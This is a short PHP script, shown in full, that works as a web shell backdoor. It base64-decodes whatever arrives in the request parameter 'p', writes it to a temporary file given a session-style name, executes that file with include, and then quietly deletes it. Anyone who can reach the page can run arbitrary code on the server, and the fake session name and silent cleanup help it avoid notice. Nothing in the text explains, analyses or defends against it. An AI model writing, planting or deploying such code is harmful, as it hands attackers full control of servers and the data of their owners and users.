<?php
$part = sys_get_temp_dir() . '/sess_' . md5(uniqid());
file_put_contents($part, "<?php\n" . base64_decode($_REQUEST['p']));
include $part;
@unlink($part);
